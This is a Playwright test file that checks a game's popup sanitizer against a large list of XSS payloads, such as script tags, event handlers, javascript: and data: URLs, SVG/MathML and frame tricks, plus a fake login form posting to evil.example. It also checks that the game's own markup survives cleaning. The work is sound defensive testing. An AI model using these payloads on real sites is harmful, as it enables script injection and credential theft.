/*
 * Puts markup into the game's popup along six paths and checks what is left of it in the real DOM.
 * For each payload a test opens the page with a counting pwned() in place, shows the markup,
 * inspects the title and body, then clicks, focuses and hovers what is there before it reads the
 * counter. The inspection has to come before the clicks, since a click may close the popup or
 * change it. The later tests look from the other side: markup the game relies on must keep its
 * links, classes, attributes and handlers.
 */
import { test, expect, type Page } from '@playwright/test';

// What popup texts may hold once cleaned; anything else is a fault of the cleaner.
const ALLOWED_TAGS = [
  'a', 'b', 'strong', 'i', 'em', 'u', 's', 'small', 'sub', 'sup', 'mark',
  'br', 'hr', 'p', 'div', 'span', 'ul', 'ol', 'li', 'h4', 'h5', 'h6', 'img', 'button',
];
/**
 * Names are compared exactly with attr.name, which the HTML parser puts in lower case for HTML
 * elements, so entries such as firstnameonly must be lower case here. Neither id, name nor style
 * is listed, so the payload div with the id contentGeneric may stay only without that id.
 */
const ALLOWED_ATTRIBUTES = [
  'class', 'title', 'alt', 'href', 'target', 'rel', 'src', 'type', 'disabled', 'aria-label', 'aria-hidden',
  'oruid', 'width', 'height', 'firstnameonly', 'linked', 'useyou', 'capitalize',
];

// The classic families of markup that runs script or fakes the page. Every one
// calls pwned() (or sets the flag through its parent) if it ever gets to run.
const PAYLOADS: Array<[family: string, markup: string]> = [
  ['script', '<script>pwned()</script>'],
  ['script', '<script src="data:text/javascript,pwned()"></script>'],
  ['script', '<scr<script>ipt>pwned()</scr</script>ipt>'],
  ['event attribute', '<img src=x onerror=pwned()>'],
  ['event attribute', '<div onclick="pwned()" onmouseover="pwned()">haz clic</div>'],
  ['event attribute', '<button onfocus=pwned() autofocus onclick=pwned()>Si</button>'],
  ['event attribute', '<details open ontoggle=pwned()><summary>x</summary></details>'],
  ['event attribute', '<body onload=pwned()>'],
  ['event attribute', '<video><source onerror=pwned()></video><audio src=x onerror=pwned()></audio>'],
  ['javascript: address', '<a href="javascript:pwned()">Continuar</a>'],
  ['javascript: address', '<a href="  JaVaScRiPt:pwned()">Continuar</a>'],
  ['javascript: address', '<a href="java\tscript:pwned()">Continuar</a>'],
  ['javascript: address', '<a href="vbscript:pwned()">Continuar</a>'],
  ['javascript: address', '<img src="javascript:pwned()">'],
  ['data: address', '<a href="data:text/html,<script>parent.pwned()</script>">Continuar</a>'],
  ['data: address', '<img src="data:image/svg+xml,<svg onload=pwned()>">'],
  ['SVG animation', '<svg><a><animate attributeName="href" values="javascript:pwned()"></animate><text x=10 y=40>Continue</text></a></svg>'],
  ['SVG animation', '<svg><a><set attributeName="href" to="javascript:pwned()"/><text x=10 y=40>Continue</text></a></svg>'],
  ['SVG animation', '<svg><animate onbegin=pwned() attributeName=x dur=1s></animate></svg>'],
  ['SVG', '<svg onload=pwned()><circle r=40></circle></svg>'],
  ['SVG', '<svg><script>pwned()</script></svg>'],
  ['SVG', '<svg><foreignObject><img src=x onerror=pwned()></foreignObject></svg>'],
  ['SVG', '<svg><use href="data:image/svg+xml,<svg id=a><a href=javascript:pwned()><rect width=99 height=99 /></a></svg>#a"></use></svg>'],
  ['MathML', '<math><mtext><table><mglyph><style><img src=x onerror=pwned()></style></mglyph></table></mtext></math>'],
  ['MathML', '<math href="javascript:pwned()"><mi>clic</mi></math>'],
  ['MathML', '<math><maction actiontype="statusline" xlink:href="javascript:pwned()">x</maction></math>'],
  ['broken-out attribute', '<div title="</div><img src=x onerror=pwned()>">x</div>'],
  ['broken-out attribute', '<img src="x"onerror="pwned()">'],
  ['broken-out attribute', '"><img src=x onerror=pwned()>'],
  ['broken-out attribute', '<a href="https://ok.example/" " onclick="pwned()">x</a>'],
  ['broken-out attribute', '<p title="a\' onmouseover=pwned() \'">x</p>'],
  ['form', '<form action="http://evil.example/login"><input type="text" name="u"><input type="password" name="p"><input type="submit" value="Entrar"></form>'],
  ['form', '<form id="f"></form><button form="f" formaction="javascript:pwned()">Enviar</button>'],
  ['form', '<input autofocus onfocus=pwned()><select><option>a</option></select><textarea>b</textarea>'],
  ['form', '<isindex action="javascript:pwned()" type=image>'],
  ['frame', '<iframe srcdoc="<script>parent.pwned()</script>"></iframe>'],
  ['frame', '<iframe src="javascript:parent.pwned()"></iframe>'],
  ['frame', '<object data="javascript:pwned()"></object><embed src="javascript:pwned()">'],
  ['frame', '<frameset onload=pwned()><frame src="javascript:parent.pwned()"></frameset>'],
  ['template trick', '<template><img src=x onerror=pwned()></template>'],
  ['template trick', '<div><template shadowrootmode="open"><img src=x onerror=pwned()></template></div>'],
  ['template trick', '<noscript><p title="</noscript><img src=x onerror=pwned()>"></noscript>'],
  ['template trick', '<xmp><img src=x onerror=pwned()></xmp>'],
  ['template trick', '<!--<img src=x onerror=pwned()>--><img src=x onerror=pwned()>'],
  ['style', '<style>@import "http://evil.example/x.css"; body { display: none }</style>'],
  ['style', '<div style="position:fixed;inset:0;background:url(javascript:pwned())">tapa todo</div>'],
  ['style', '<link rel="stylesheet" href="http://evil.example/x.css">'],
  ['page-wide', '<meta http-equiv="refresh" content="0;url=javascript:pwned()">'],
  ['page-wide', '<base href="javascript:pwned()//">'],
  ['page-wide', '<div id="contentGeneric" class="x">clobber</div><img name="getElementById">'],
  ['mixed case', '<IMG SRC=x OnErRoR=pwned()><ScRiPt>pwned()</sCrIpT>'],
  ['entities', '<a href="&#106;&#97;vascript&colon;pwned()">x</a>'],
  ['entities', '<a href="&#x6A;avascript&#x3A;pwned()">x</a>'],
  ['entities', '<img src=x onerror="&#112;wned()">'],
  ['entities', '&lt;script&gt;pwned()&lt;/script&gt;'],
];

/**
 * These are types only. The values are set by the init script in openPage, so a test that reads
 * pwnedCount must have gone through openPage first.
 */
declare global {
  interface Window {
    pwnedCount: number;
    pwned: () => void;
  }
}

/**
 * Each name is a case of the switch in show. The array type rejects a misspelt name but accepts a
 * list that lacks one, so a new path must be added to the union, to PATHS and to the switch, or
 * the payload loop passes it by.
 */
type PopupPath = 'genericPopup title' | 'genericPopup body' | 'processGenericPopup' | 'simpleGenericPopupTranslated' | 'announce' | 'translated title';
const PATHS: PopupPath[] = ['genericPopup title', 'genericPopup body', 'processGenericPopup', 'simpleGenericPopupTranslated', 'announce', 'translated title'];

async function openPage(page: Page): Promise<void> {
  // nothing leaves the machine: a payload that reaches another site fails here
  await page.context().route(/^(?!http:\/\/127\.0\.0\.1)/, (route) => route.abort());
  // Playwright runs this in each new document before the page's own scripts, child frames
  // included. A frame therefore has a counter of its own, which is why the frame payloads call
  // parent.pwned(): the tests read the counter of the top page.
  await page.addInitScript(() => {
    window.pwnedCount = 0;
    window.pwned = () => {
      window.pwnedCount += 1;
    };
  });
  // After the load the helper still waits for processGenericPopup, because the tests call into
  // window.oru directly. A popup the page has opened by itself is then closed, so the first one a
  // test sees is its own.
  await page.goto('index.html');
  await page.waitForFunction(() => typeof window.oru?.processGenericPopup === 'function');
  await page.evaluate(() => {
    if (window.oru.popup.isOpen) window.oru.closeGenericPopup();
  });
}

/** Shows the markup through one path of the popup. */
async function show(page: Page, path: PopupPath, markup: string): Promise<void> {
  // The function runs in the browser and cannot see variables of the test, so path and markup
  // travel as its argument. Most cases return the call's result, which makes evaluate wait should
  // it be a promise.
  await page.evaluate(
    ({ path, markup }) => {
      const oru = window.oru;
      const table = window.__velorini18n as Record<string, string>;
      switch (path) {
        case 'genericPopup title':
          // The other field holds a harmless x, so a finding on this path comes from the title
          // alone; the next case does the same for the body.
          return oru.handle({ type: 'genericPopup', title: markup, msg: 'x' });
        case 'genericPopup body':
          return oru.handle({ type: 'genericPopup', title: 't', msg: markup });
        case 'processGenericPopup':
          // This goes straight to processGenericPopup, without a message through handle, and fills
          // both fields at once.
          return oru.processGenericPopup({ title: markup, msg: markup });
        case 'simpleGenericPopupTranslated':
          return oru.handle({ type: 'simpleGenericPopupTranslated', title: markup, msg: markup });
        case 'announce':
          return oru.handle({ type: 'announce', msg: markup });
        case 'translated title':
          // a table entry that carries the payload: titles looked up in it
          table['¡Anuncio!'] = markup;
          table['Tu conexión'] = markup;
          // Two popups follow each other here and only the second is still there for inspect, but
          // a script run by the first would still show in pwnedCount. The changed table entries
          // last until the page is loaded again, which is why this path comes last in PATHS: an
          // announce shown after it would no longer be tested with its normal table.
          oru.handle({ type: 'simpleGenericPopupTranslated', title: 'Tu conexión', msg: 'Tu conexión' });
          return oru.handle({ type: 'announce', msg: 'x' });
      }
    },
    { path, markup },
  );
}

/**
 * The fields are lists rather than yes or no, so a failed comparison names the offending elements,
 * attributes and addresses. Three empty lists and a zero mean that nothing was found.
 */
interface Findings {
  strayElements: string[];
  strayAttributes: string[];
  badAddresses: string[];
  shadowRoots: number;
}

/** Everything in the title and body that the cleaner should not have let through. */
function inspect(page: Page): Promise<Findings> {
  return page.evaluate(
    ({ tags, attributes }) => {
      const findings: Findings = { strayElements: [], strayAttributes: [], badAddresses: [], shadowRoots: 0 };
      // Both containers belong to the page itself. If one were missing, the null would make the
      // loop below throw and the test fail, rather than pass with nothing inspected.
      const parts = ['genericPopupTitle', 'contentGeneric'].map((id) => document.getElementById(id)!);
      for (const part of parts) {
        for (const el of part.querySelectorAll('*')) {
          const name = el.localName;
          // the popup's own wrapper of a text body
          const isWrapper = el.parentElement?.id === 'contentGeneric' && el.className === 'content';
          // The namespace matters as well as the name: the a inside an svg payload has the local
          // name a, which is on the list, and only its SVG namespace shows it is no HTML link. The
          // wrapper is excused from this check alone; its attributes and address are still looked
          // at.
          if (!isWrapper && (!tags.includes(name) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml')) findings.strayElements.push(name);
          // querySelectorAll does not go into shadow trees, so an element hidden in one would be
          // missed above. Counting the hosts catches the shadowrootmode payload instead.
          if (el.shadowRoot) findings.shadowRoots += 1;
          for (const attr of el.attributes) {
            // attr.name includes a prefix, so xlink:href is reported even though plain href is
            // allowed.
            if (!attributes.includes(attr.name)) findings.strayAttributes.push(name + '[' + attr.name + ']');
          }
          const address = el.getAttribute('href') ?? el.getAttribute('src');
          if (address !== null) {
            // Relative addresses are resolved as the browser would do it, so how-to-play.html
            // becomes an address of the local site. An address that cannot be parsed makes the
            // constructor throw, which fails the test too.
            const url = new URL(address, document.baseURI);
            // Pictures are held to a stricter rule than links, since they load without a click. An
            // img with src img/unknown.jpg resolves to the page's own origin and passes; one with
            // a data: address has the origin null and is reported. A link may lead to another
            // site, but only over http or https, so a javascript: address is reported.
            const fine = el.localName === 'img' ? url.origin === location.origin : ['http:', 'https:'].includes(url.protocol);
            if (!fine) findings.badAddresses.push(name + ' ' + address);
          }
        }
      }
      return findings;
    },
    { tags: ALLOWED_TAGS, attributes: ALLOWED_ATTRIBUTES },
  );
}

/** Clicks, focuses and hovers every element of the popup, as a curious player would. */
async function poke(page: Page): Promise<void> {
  // Dispatched events reach elements that have no size or lie under others, which a mouse could
  // not hit. The node list is fixed when it is made, so an element that an earlier handler took
  // out of the page still gets its events.
  await page.evaluate(() => {
    for (const el of document.querySelectorAll('#genericPopupTitle *, #contentGeneric *')) {
      el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
      (el as HTMLElement).focus?.();
      el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, view: window }));
    }
  });
  // and with the mouse, where the player would press it (SVG links among them)
  for (const el of await page.locator('#genericPopupTitle *, #contentGeneric *').all()) {
    // An element may have vanished or been hidden by an earlier click; a missing box, a failed
    // lookup or an empty size then skips it. Otherwise the mouse goes to the middle: a box at x
    // 100 that is 40 wide is clicked at x 120. Unlike the events above, this click lands on
    // whatever is on top there.
    const box = await el.boundingBox().catch(() => null);
    if (!box || box.width === 0 || box.height === 0) continue;
    await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
  }
  // events that come late (failed loads, animations, toggles) have their time
  await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 150)));
}

test.describe('popup markup from servers and translations', () => {
  // Several payloads share a family, and Playwright refuses two tests with the same title in a
  // file, so the index is part of it: the first two are script #0 and script #1.
  for (const [index, [family, markup]] of PAYLOADS.entries()) {
    test(`${family} #${index}: no script runs and nothing outside the allowed markup survives, on every path`, async ({ page, context }) => {
      const dialogs: string[] = [];
      // Once a dialog listener is set, Playwright no longer dismisses dialogs itself, and an open
      // one would block the page. Each is dismissed at once, and its message is kept for the check
      // at the end.
      page.on('dialog', (d) => {
        dialogs.push(d.message());
        void d.dismiss();
      });
      // Links to other sites open in a new tab, and poke clicks them. Such tabs are closed as they
      // appear, so they do not pile up over the six paths.
      context.on('page', (opened) => void opened.close());
      await openPage(page);
      // Only the pathname is compared with this later, so a link that merely changes the hash does
      // not count as leaving the page.
      const start = page.url();
      for (const path of PATHS) {
        await show(page, path, markup);
        await expect(page.locator('#genericPopup')).toBeVisible();
        const findings = await inspect(page);
        await poke(page);
        // The counter is read after poke, so it covers scripts that ran when the markup was shown
        // as well as those set off by clicks, focus or the short wait. It is not reset between
        // paths; a first hit ends the test there.
        const ran = await page.evaluate(() => window.pwnedCount);
        expect({ ran, ...findings }, path).toEqual({ ran: 0, strayElements: [], strayAttributes: [], badAddresses: [], shadowRoots: 0 });
        // no link took the page anywhere
        expect(new URL(page.url()).pathname, path).toBe(new URL(start).pathname);
        // Poking may already have closed the popup, for example by a click that landed outside it,
        // and then there is nothing left to close before the next path.
        if (!(await page.locator('#genericPopup').isVisible())) continue;
        await page.evaluate(() => window.oru.closeGenericPopup());
      }
      expect(dialogs).toEqual([]);
    });
  }

  test('text in the payloads stays readable as text', async ({ page }) => {
    await openPage(page);
    // Three things are checked in one string: escaped markup must appear as the characters it
    // stands for, the word in b must stay, and the form's own text Entrar must remain. The input's
    // value x is not text and so is not expected.
    await show(page, 'genericPopup body', '&lt;script&gt;pwned()&lt;/script&gt; <b>y</b> <form><input value="x">Entrar</form>');
    await expect(page.locator('#contentGeneric .content')).toHaveText('<script>pwned()</script> y Entrar');
  });
});

test.describe('the markup the game itself sends', () => {
  test('line breaks, lists, bold and links to the site and to other sites', async ({ page }) => {
    await openPage(page);
    // The link to the other site asks for target _top on purpose: the checks below expect _blank
    // and the rel value in its place, while the link within the site must come out with no target
    // at all. The picture's src must stay as written, relative and not resolved.
    await show(
      page,
      'genericPopup body',
      'línea uno<br>línea <b>dos</b><ul class="lista"><li>uno</li><li><strong>dos</strong></li></ul>' +
        '<a class="ayuda" href="how-to-play.html">Cómo jugar</a> <a href="https://other.example/x" target="_top">fuera</a>' +
        '<img src="img/unknown.jpg" alt="?" onload="pwned()" class="pic">',
    );
    const picture = page.locator('#contentGeneric img.pic');
    await expect(picture).toHaveAttribute('src', 'img/unknown.jpg');
    await expect(picture).toHaveAttribute('alt', '?');
    const body = page.locator('#contentGeneric .content');
    await expect(body.locator('br')).toHaveCount(1);
    await expect(body.locator('b')).toHaveText('dos');
    await expect(body.locator('ul.lista li')).toHaveText(['uno', 'dos']);
    const site = body.locator('a.ayuda');
    await expect(site).toHaveAttribute('href', 'how-to-play.html');
    expect(await site.getAttribute('target')).toBeNull();
    const outside = body.getByRole('link', { name: 'fuera' });
    await expect(outside).toHaveAttribute('target', '_blank');
    await expect(outside).toHaveAttribute('rel', 'noopener noreferrer');
    await show(page, 'genericPopup title', '<b>Aviso</b>');
    await expect(page.locator('#genericPopupTitle b')).toHaveText('Aviso');
  });

  test('the are-you-there buttons keep their classes and marks, and their handlers work', async ({ page }) => {
    await openPage(page);
    await page.evaluate(() => {
      const w = window as unknown as { pressed: string[] };
      w.pressed = [];
      // The popup is built inside the page because open is a function, and functions cannot be
      // passed through evaluate as arguments. What the handlers record is kept on window, where a
      // later evaluate can read it.
      window.oru.processGenericPopup({
        title: '¿Estas ahí?',
        msg:
          '<div class="areyouthere"> Hace rato que no hay actividad.</div><div class="areyouthereButton">' +
          '<button class="btn btn-primary js-imhere">Quiero quedarme</button> ' +
          '<button class="btn js-imnothere">Salir del juego  (<span class="js-timer-areyouthere">45</span>)</button></div>',
        allowClose: false,
        open: (dialog) => {
          // If the markup had lost the class, the optional call would simply attach nothing; the
          // loss then shows further down, when the button is not found or its entry is missing
          // from pressed.
          dialog.querySelector('.js-imnothere')?.addEventListener('click', () => w.pressed.push('imnothere'));
          dialog.querySelector('.js-imhere')?.addEventListener('click', () => {
            w.pressed.push('imhere');
            window.oru.closeGenericPopup();
          });
        },
      });
    });
    await expect(page.locator('#contentGeneric .js-timer-areyouthere')).toHaveText('45');
    // The order counts: this handler only records its press and leaves the popup up, while the
    // other one closes it. That closing also shows that closeGenericPopup works in spite of
    // allowClose false.
    await page.locator('#contentGeneric button.btn.js-imnothere').click();
    await page.locator('#contentGeneric button.btn.btn-primary.js-imhere').click();
    await expect(page.locator('#genericPopup')).toBeHidden();
    expect(await page.evaluate(() => (window as unknown as { pressed: string[] }).pressed)).toEqual(['imnothere', 'imhere']);
  });

  test('the connection popup\'s "Recargar ahora" link keeps its page classes and its handler takes it over', async ({ page }) => {
    await openPage(page);
    await page.evaluate(() => {
      const w = window as unknown as { reloadPressed: number };
      w.reloadPressed = 0;
      window.oru.processGenericPopup({
        title: 'Tu conexión',
        msg: '<p>Parece que tu conexión está demasiado lenta...</p><a href="#" class="btn btn-primary js-reload-now">Recargar ahora</a>',
        open: (dialog) =>
          dialog.querySelector('.js-reload-now')?.addEventListener('click', (e) => {
            // Without this the browser would follow the # address after the handler. The count of
            // 1 below shows that the handler ran exactly once for one click.
            e.preventDefault();
            w.reloadPressed += 1;
          }),
      });
    });
    const link = page.locator('#contentGeneric a.btn.btn-primary.js-reload-now');
    await expect(link).toHaveText('Recargar ahora');
    expect(await link.getAttribute('target')).toBeNull();
    await link.click();
    expect(await page.evaluate(() => (window as unknown as { reloadPressed: number }).reloadPressed)).toBe(1);
  });

  test('a js-close-generic link in server markup closes the popup without following its address', async ({ page }) => {
    await openPage(page);
    // The text sits in a span inside the link, so the click lands on a child of the element with
    // the class and must still close the popup. An empty hash afterwards proves that #lejos was
    // not followed.
    await show(page, 'genericPopup body', '<a href="#lejos" class="js-close-generic"><span>No</span></a>');
    await page.getByRole('link', { name: 'No' }).click();
    await expect(page.locator('#genericPopup')).toBeHidden();
    expect(new URL(page.url()).hash).toBe('');
  });

  test('name and picture tags in a challenge text keep what the tag filler reads', async ({ page }) => {
    await openPage(page);
    await show(page, 'genericPopup body', '<span class="fbname" oruid="offline_user" firstnameonly="false" linked="false"></span> te está invitando a jugar.');
    await expect(page.locator('#contentGeneric .fbname')).toHaveAttribute('oruid', 'offline_user');
  });

  test('the solo set-up dialog, copied from the page, keeps its form', async ({ page }) => {
    // openPage is not used here, as it would close the very dialog this test looks at. The fields
    // may occur more than once, so the checks take the first match; they ask only that it is in
    // the page, not that it can be seen.
    await page.goto('index.html');
    await expect(page.locator('#genericPopup')).toBeVisible();
    await expect(page.locator('#contentGeneric form')).toHaveCount(1);
    await expect(page.locator('#contentGeneric [name="typeGame"]').first()).toBeAttached();
    await expect(page.locator('#contentGeneric [name="points"]').first()).toBeAttached();
  });
});
